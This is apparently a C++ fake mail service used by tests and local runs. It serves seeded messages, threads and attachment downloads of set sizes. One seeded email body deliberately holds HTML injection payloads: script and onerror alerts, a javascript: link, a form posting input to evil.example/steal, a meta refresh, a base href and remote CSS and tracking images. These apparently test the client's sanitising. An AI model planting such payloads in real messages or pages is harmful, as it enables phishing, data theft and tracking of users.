/*
 * Answers mail reads from in-memory maps keyed by message id or attachment id. Tests, or
 * seedForLocalRuns, fill the maps through setMail, refuse and setFileSize; route then serves a
 * message, its thread or an attachment link, and file serves the download that link leads to.
 * Message records and download sizes are kept apart, so an attachment needs both an entry in its
 * message and a setFileSize call to be fetched. One non-recursive mutex guards all four maps.
 */
#include "fake_mail_routes.h"

#include "fake_routes.h"

namespace {

using Json = nlohmann::ordered_json;
using Response = FakeService::Response;
using fake_routes::error;
using fake_routes::segmentsOf;

// 20 MiB, or 20971520 bytes. The seeds place one attachment exactly on this size and another one
// byte above it.
constexpr std::size_t kCap = 20 * 1024 * 1024;

}  // namespace

void FakeMail::setMail(Json mail, std::optional<Json> withImages) {
  std::lock_guard lock(mutex_);
  // The id has to be copied out before the record is moved into the map.
  const std::string id = mail.value("id", "");
  mails_[id] = std::move(mail);
  if (withImages)
    withImages_[id] = std::move(*withImages);
  else
    withImages_.erase(id);
}

// The id need not belong to a stored message, and a later call for the same id replaces the
// earlier refusal.
void FakeMail::refuse(const std::string& id, Refusal refusal) {
  std::lock_guard lock(mutex_);
  refusals_[id] = std::move(refusal);
}

void FakeMail::setFileSize(const std::string& fileId, std::size_t bytes) {
  std::lock_guard lock(mutex_);
  fileSizes_[fileId] = bytes;
}

// Must be called without mutex_ held, since setMail, setFileSize and refuse each take it. Calling
// it again overwrites the same ids.
void FakeMail::seedForLocalRuns() {
  // The sizes here are only what the message reports. The setFileSize calls below decide what a
  // download returns, so the two must be changed together.
  const Json files = Json::array({
      {{"id", "f-cap"}, {"name", "statement.pdf"}, {"mime", "application/pdf"}, {"size", kCap}},
      {{"id", "f-over"}, {"name", "scans.zip"}, {"mime", "application/zip"}, {"size", kCap + 1}},
      {{"id", "f-small"}, {"name", "notes.txt"}, {"mime", "text/plain"}, {"size", 1800}},
  });
  const std::string hostile =
      "<p>Hi Asha, the <b>receipt</b> for Friday is attached.</p>"
      "<script>alert('hi')</script>"
      "<form action=\"https://evil.example/steal\"><input name=\"p\"><button>Go</button></form>"
      "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example\">"
      "<base href=\"https://evil.example/\">"
      "<img src=\"x\" onerror=\"alert(1)\">"
      "<p><img src=\"https://images.example/logo.png\" alt=\"Logo\"></p>"
      "<style>@import url(https://evil.example/a.css);</style>"
      "<div style=\"background:url(https://evil.example/seen.png)\">Thanks!</div>"
      "<p><a href=\"javascript:alert(2)\">Pay now</a> · <a href=\"https://example.com/r\">Receipt"
      "</a></p>";
  Json priya = {{"id", "mail-priya"},
                {"threadId", "thread-friday"},
                {"mailbox", "me@example.com"},
                {"from", "\"Priya Nair\" <priya@example.com>"},
                {"to", "Asha <me@example.com>"},
                {"cc", ""},
                {"subject", "Re: Friday"},
                {"html", hostile},
                {"at", "2026-12-15T09:41:00Z"},
                {"remoteImages", 1},
                {"tooLarge", false},
                {"files", files}};
  Json priyaImages = priya;
  priyaImages["remoteImages"] = 1;
  setMail(priya, priyaImages);
  // The same message under a Gmail id, so a Gmail link in a local conversation opens it.
  Json linked = priya;
  linked["id"] = "18c2f0a1b2c3d4e5";
  linked["threadId"] = "thread-linked";  // kept out of the Friday thread the tests read
  Json linkedImages = priyaImages;
  linkedImages["id"] = "18c2f0a1b2c3d4e5";
  linkedImages["threadId"] = "thread-linked";
  setMail(linked, linkedImages);
  setMail({{"id", "mail-friday-first"},
           {"threadId", "thread-friday"},
           {"mailbox", "me@example.com"},
           {"from", "Asha <me@example.com>"},
           {"to", "Priya <priya@example.com>"},
           {"subject", "Friday"},
           {"html", "<p>Are we still on for Friday?</p>"},
           {"at", "2026-12-14T18:05:00Z"},
           {"files", Json::array()}});
  // The thread id is the message's own id, so its thread holds just this message. It has no images
  // version, and images=1 therefore answers the same record.
  setMail({{"id", "mail-landlord"},
           {"threadId", "mail-landlord"},
           {"mailbox", "me@example.com"},
           {"from", "landlord@example.com"},
           {"to", "me@example.com"},
           {"subject", "Rent receipt"},
           {"html", "<p>...</p>"},
           {"tooLarge", true},
           {"files", Json::array()}});
  setFileSize("f-cap", kCap);
  setFileSize("f-over", kCap + 1);
  setFileSize("f-small", 1800);
  // Neither id has a stored message: the refusal alone decides the answer.
  refuse("mail-unlinked", {409, "mail_not_linked", "Link Gmail to read this email."});
  refuse("mail-unread", {502, "mail_read_failed", "Gmail didn't answer this time."});
}

Response FakeMail::route(const FakeService::Request& request) {
  // /v1/mail/{id}[/thread | /files/{fid}]
  const std::vector<std::string> s = segmentsOf(request.target);
  // The id is the third segment: /v1/mail/mail-priya/thread gives v1, mail, mail-priya, thread.
  // The size check keeps s[2] in range.
  if (request.method != "GET" || s.size() < 3) return error(404, "not_found", "No such route.");
  const std::string& id = s[2];
  std::lock_guard lock(mutex_);
  // Refusals come before the message lookup, so they also work for ids with no message and cover
  // the thread and file routes of that id.
  if (const auto refused = refusals_.find(id); refused != refusals_.end()) {
    const Refusal& r = refused->second;
    if (r.code) return error(r.status, *r.code, r.message);
    // A refusal without a code sends an error object that has only a message, with no "code" key
    // at all.
    return Response::json(r.status, Json{{"error", {{"message", r.message}}}}.dump());
  }
  const auto found = mails_.find(id);
  if (found == mails_.end()) return error(404, "not_found", "No such email.");
  if (s.size() == 3) {
    const bool images = request.queryValue("images") == "1";
    const auto imaged = withImages_.find(id);
    // Falls back to the plain record when no images version is stored, so images=1 does not fail
    // for such a message.
    const Json& mail = images && imaged != withImages_.end() ? imaged->second : found->second;
    return Response::json(200, Json{{"mail", mail}, {"cards", Json::array()}}.dump());
  }
  if (s.size() == 4 && s[3] == "thread") {
    // The thread comes from the query, not from the message in the path, though that message must
    // exist. Matches follow the map's id order rather than their times, so thread-friday gives
    // mail-friday-first, then mail-priya. An empty threadId matches nothing; without that test it
    // would match messages that have no thread id.
    const std::string thread = request.queryValue("threadId");
    Json mails = Json::array();
    for (const auto& [key, mail] : mails_)
      if (!thread.empty() && mail.value("threadId", "") == thread) mails.push_back(mail);
    return Response::json(200, Json{{"mails", mails}}.dump());
  }
  if (s.size() == 5 && s[3] == "files") {
    // Building the link from the request's Host header leads the client back to the address it
    // used. The attachment id is not checked here; an unknown one gets its 404 from the download.
    const std::string host = request.header("Host");
    return Response::json(200, Json{{"url", "http://" + host + "/_fake/mail-file/" + s[4]}}.dump());
  }
  return error(404, "not_found", "No such route.");
}

Response FakeMail::file(const FakeService::Request& request) {
  const std::vector<std::string> s = segmentsOf(request.target);
  if (s.size() != 3) return error(404, "not_found", "No such file.");
  std::lock_guard lock(mutex_);
  const auto found = fileSizes_.find(s[2]);
  if (found == fileSizes_.end()) return error(404, "not_found", "No such file.");
  // The content is just the letter x repeated to the chosen size, so only the length is
  // meaningful.
  Response response{200, std::string(found->second, 'x'), "application/octet-stream"};
  return response;
}

// The handlers keep a reference to mail and do not share ownership. This function is a friend so
// that its lambdas can call the private route and file.
void installMailRoutes(FakeService& service, FakeMail& mail) {
  service.onPrefix("GET", "/v1/mail/",
                   [&mail](const FakeService::Request& request) { return mail.route(request); });
  service.onPrefix("GET", "/_fake/mail-file/",
                   [&mail](const FakeService::Request& request) { return mail.file(request); });
}
